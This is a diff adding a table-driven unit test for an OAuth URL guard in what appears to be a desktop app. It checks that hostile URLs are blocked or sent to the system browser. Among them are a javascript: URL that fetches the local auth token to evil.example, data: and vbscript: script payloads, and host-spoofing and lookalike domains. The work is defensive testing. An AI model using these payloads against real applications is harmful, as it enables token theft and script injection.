@@ -196,6 +196,54 @@ describe('isOAuthProviderUrl', () => {
   });
 });
 
+describe('every guard decision for scheme and host tricks', () => {
+  // url, is a provider, new window allowed, navigation proceeds, redirect replaced, times handed to the system browser
+  const cases: [string, boolean, boolean, boolean, boolean, number][] = [
+    ['https://accounts.google.com/o/oauth2/v2/auth?client_id=1', true, true, true, false, 0],
+    ['HTTPS://ACCOUNTS.GOOGLE.COM/o/oauth2/v2/auth', true, true, true, false, 0],
+    ['https://login.microsoftonline.com:443/common/oauth2/v2.0/authorize', true, true, true, false, 0],
+    ['https://us02web.zoom.us/signin', true, true, true, false, 0],
+    ['javascript://accounts.google.com/%0afetch("https://evil.example/?t="+localStorage.auth_token)', false, false, false, false, 0],
+    ['javascript:alert(document.domain)', false, false, false, false, 0],
+    ['zoommtg://zoom.us/join?confno=123', false, false, false, false, 0],
+    ['ms-teams://teams.microsoft.com/l/meetup-join/19%3a1', false, false, false, false, 0],
+    ['file://login.microsoftonline.com/share/payload.exe', false, false, false, false, 0],
+    ['ftp://accounts.google.com/pub/file', false, false, false, false, 0],
+    ['data:text/html,<script>alert(1)</script>', false, false, false, false, 0],
+    ['blob:https://accounts.google.com/2f1c0c7e-1d1e-4c55-9c0a-6b1b3e6f0d11', false, false, false, false, 0],
+    ['vbscript:msgbox(1)', false, false, false, false, 0],
+    ['chrome://settings/', false, false, false, false, 0],
+    ['talvix-helper://accounts.google.com/run', false, false, false, false, 0],
+    ['javascript://talvix.test/welcome%0aalert(1)', false, false, false, false, 0],
+    ['http://accounts.google.com/o/oauth2/auth', false, false, false, false, 2],
+    ['https://accounts.google.com@evil.example/o/oauth2/auth', false, false, false, false, 2],
+    ['https://accounts.google.com./o/oauth2/auth', false, false, false, false, 2],
+    ['https://zoom.us./oauth/authorize', false, false, false, false, 2],
+    ['https://accounts.google.com.evil.example/', false, false, false, false, 2],
+    ['https://login.microsoftonline.com.evil.example/common', false, false, false, false, 2],
+    ['https://accounts-google.com/signin', false, false, false, false, 2],
+    ['https://xn--ggle-0nda.com/signin', false, false, false, false, 2],
+    ['https://evil.example\\@accounts.google.com/', false, false, false, false, 2],
+    [`${SITE}/auth/callback?code=1`, false, false, false, true, 1],
+  ];
+
+  it.each(cases)('%s', async (url, provider, windowAllowed, proceeds, redirectReplaced, external) => {
+    expect(isOAuthProviderUrl(url)).toBe(provider);
+
+    const opener = guardedWindow();
+    expect(opener.page.requestWindow(url).decision.action).toBe(windowAllowed ? 'allow' : 'deny');
+    const navigating = guardedWindow();
+    expect(navigating.page.fireWillNavigate(url)).toBe(!proceeds);
+    const redirected = guardedWindow();
+    expect(redirected.page.fireWillRedirect(url)).toBe(redirectReplaced);
+    await flush();
+    // Only web and mail links ever reach the operating system.
+    expect(engine.openedExternal).toEqual(Array<string>(external).fill(url));
+    // A website return page comes back from the local web application, in the same window.
+    expect(navigating.page.loads).toEqual(redirectReplaced ? [`${APP}/auth/callback?code=1`] : []);
+  });
+});
+
 describe('requests for a new window', () => {
   it.each([
     ['', true, { action: 'allow', width: 900, height: 900 }, []],
